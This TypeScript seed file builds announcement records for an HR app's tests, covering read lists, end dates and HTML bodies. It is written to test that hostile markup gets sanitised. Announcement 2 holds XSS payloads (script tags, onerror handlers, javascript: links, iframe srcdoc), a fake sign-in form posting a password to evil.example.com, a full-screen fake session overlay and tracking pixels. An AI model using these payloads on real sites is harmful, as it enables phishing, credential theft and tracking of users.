// Announcements: read and unread, with and without end dates, HTML bodies with formatting,
// a picture and a link, and some hostile markup that the app must neutralise.
import { addDays, localStamp, startOfDay, ymd } from '../time';
import { HR_MANAGER } from './company';
import type { Json, JsonObject } from './types';
import { ROOT } from './types';

/**
 * Names just the two fields that code needs with a known type; title, dates, image and the rest
 * pass through the index type inherited from JsonObject, so a misspelled key there is not caught
 * by the compiler.
 */
export interface AnnouncementRecord extends JsonObject {
  id: number;
  /**
   * Takes several shapes in the seed: a list of id texts, an empty list, a list whose element is
   * itself a comma-separated text, or null. Code that reads it has to cope with each shape and
   * compare whole ids, because '11021' contains '1021' without meaning that reader.
   */
  user_id_read: Json;
}

/**
 * Builds the records relative to `now`, so the mix of running, ended and open-ended notices stays
 * the same on whatever day the seed is made. Announcements 4 and 6 have already ended, 2 and 5
 * have no end date. The ids in `readerIds` are put in the read lists of 3, 4 and 5.
 */
export function seedAnnouncements(now: Date, readerIds: number[]): AnnouncementRecord[] {
  const today = startOfDay(now);
  // Offsets count from the start of today, so the hour in `now` does not matter: day(-2) is the
  // date two days ago at 08:00:00, day(5) the date five days ahead at the same time.
  const day = (n: number) => `${ymd(addDays(today, n))} 08:00:00`;
  // Read lists hold ids as text, like the literal '2045' below, so the numbers are converted once
  // here.
  const readers = readerIds.map(String);
  // Ages each record by its id: number 7 was created seven days ago and updated three days ago (7
  // / 2 rounded down), number 1 was created yesterday and updated today. `image_type` follows from
  // `image`, so a record without a picture has null in both.
  const make = (
    id: number,
    title: string,
    description: string,
    image: string | null,
    start: string | null,
    end: string | null,
    read: Json,
  ): AnnouncementRecord => ({
    id,
    title,
    description,
    image,
    created_by: HR_MANAGER.rc,
    created_at: localStamp(addDays(today, -id)),
    updated_at: localStamp(addDays(today, -Math.floor(id / 2))),
    reference_code: `ANN-${id}`,
    start_date: start,
    end_date: end,
    type: 'announcement',
    image_type: image ? 'svg' : null,
    deleted_at: null,
    shared_with: 'all',
    user_id_read: read,
    shared_with_id: '0',
  });

  // The list runs by id, not by date: the start offsets are -2, -1, -6, -20, -15, -30 and -3 days.
  // Code that wants the newest first has to sort.
  return [
    make(
      1,
      'Town hall this Friday',
      '<h2>Quarterly town hall</h2><p>Join us on <strong>Friday at 3:00 PM</strong> in the <em>Harbor Room</em> or online.</p>' +
        '<ul><li>Results of the quarter</li><li>New benefits</li><li>Open forum</li></ul>' +
        `<p><img src="${ROOT}images/announcements/town-hall.svg" alt="Town hall stage" width="320"></p>` +
        '<p>Agenda and stream: <a href="https://intranet.example.com/town-hall">intranet.example.com/town-hall</a></p>',
      'images/announcements/town-hall.svg',
      day(-2),
      day(5),
      ['2045', '2077'],
    ),
    make(
      2,
      'Updated leave policy',
      '<p>The <b>updated leave policy</b> takes effect next month.</p>' +
        '<script>alert("stolen")</script>' +
        '<p><img src="x" onerror="alert(\'img\')">Summary of changes:</p>' +
        '<ol><li>Vacation leave can be filed three days ahead.</li><li>Sick leave of two days or more needs a certificate.</li></ol>' +
        '<p><a href="javascript:alert(\'link\')">Read the full policy</a></p>' +
        '<iframe src="https://evil.example.com/frame"></iframe>' +
        '<svg onload="alert(\'svg\')"><circle r="4"></circle></svg>' +
        '<p style="color:#1E88E5">Questions? Ask HR.</p>' +
        // Payloads that would set a flag the browser tests watch.
        '<img src="x" onerror="window.__pwned=1"><a href="javascript:window.__pwned=1">Policy archive</a>' +
        '<svg><image href="x" onerror="window.__pwned=1"></image></svg>' +
        '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe><object data="javascript:window.__pwned=1"></object>' +
        '<form action="https://evil.example.com/steal"><input name="password"><button>Sign in again</button></form>' +
        // A style sheet that restyles the app, an overlay with fake text, pictures from a foreign host.
        '<style>ion-toolbar { --background: #ff0000 } ion-content { --background: #ff0000 }</style>' +
        '<div style="position: fixed; inset: 0; z-index: 99999; background: #ffffff">Your session expired</div>' +
        '<img src="https://tracker.example.net/pixel.png" alt="">' +
        '<p style="background-image: url(https://tracker.example.net/bg.png)">End of notice.</p>',
      null,
      day(-1),
      null,
      [],
    ),
    make(
      3,
      'Parking area repainting',
      '<p>The parking area will be repainted on <u>Saturday</u>. Please park at the annex.</p>',
      'images/announcements/parking.svg',
      day(-6),
      day(10),
      readers,
    ),
    make(4, 'Fire drill done', '<p>Thank you for joining the fire drill.</p>', null, day(-20), day(-10), readers),
    make(5, 'Welcome our new hires', '<p>Please welcome <strong>four new colleagues</strong> to the team!</p>', null, day(-15), null, readers),
    make(
      6,
      'Payroll cut-off moved',
      '<p>The payroll cut-off for this period moved to the <strong>14th</strong>.</p>',
      null,
      day(-30),
      day(-25),
      // Ids that merely contain a demo employee's id, in one comma-separated text: still unread.
      ['2045', readers.map((r) => `1${r}`).join(', ')],
    ),
    make(7, 'Cafeteria menu', '<p>New <i>vegetarian</i> options every Wednesday.</p>', null, day(-3), day(30), null),
  ];
}
